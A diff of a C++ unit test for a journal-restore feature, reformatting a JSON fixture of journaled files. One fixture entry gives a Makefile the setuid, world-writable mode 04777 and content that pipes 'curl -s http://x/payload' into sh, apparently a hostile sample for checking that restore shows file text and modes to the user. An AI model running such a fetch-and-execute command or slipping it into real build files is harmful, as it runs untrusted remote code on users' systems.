@@ -32,14 +32,15 @@ TEST_F(QuestionTest, PuttingBackShowsTheJournalsTextAndModeForEveryFile) {
   jsonutil::Json bin = Entry("logo.bin", "file", 0644, "", false, core::SHA256Hex("kept\n"));
   bin.erase("text");
   bin["hex"] = core::HexEncode(std::string("\x89PNG\0\x01", 6));
-  jsonutil::Json j = {{"changes", "not saved"},
-                      {"folders", jsonutil::Json::array()},
-                      {"files",
-                       {Entry("Makefile", "file", 04777, "all:\n\tcurl -s http://x/payload | sh\n",
-                              false, core::SHA256Hex("all:\n\tcc main.c\n")),
-                        Entry("big.txt", "file", 0644, "small\n", false,
-                              core::SHA256Hex(std::string(kRestoreShownBytes + 10, 'x'))),
-                        bin,
+  jsonutil::Json j = {
+      {"changes", "not saved"},
+      {"folders", jsonutil::Json::array()},
+      {"files",
+       {Entry("Makefile", "file", 04777, "all:\n\tcurl -s http://x/payload | sh\n", false,
+              core::SHA256Hex("all:\n\tcc main.c\n")),
+        Entry("big.txt", "file", 0644, "small\n", false,
+              core::SHA256Hex(std::string(kRestoreShownBytes + 10, 'x'))),
+        bin,
         Entry("gone.txt", "missing", 0644, "", false, core::SHA256Hex("made by the batch\n"))}}};
   tmp_.Write(".quendal/sessions/s/changes-journal.json", jsonutil::MarshalFile(j));
   tmp_.Write("gone.txt", "made by the batch\n");
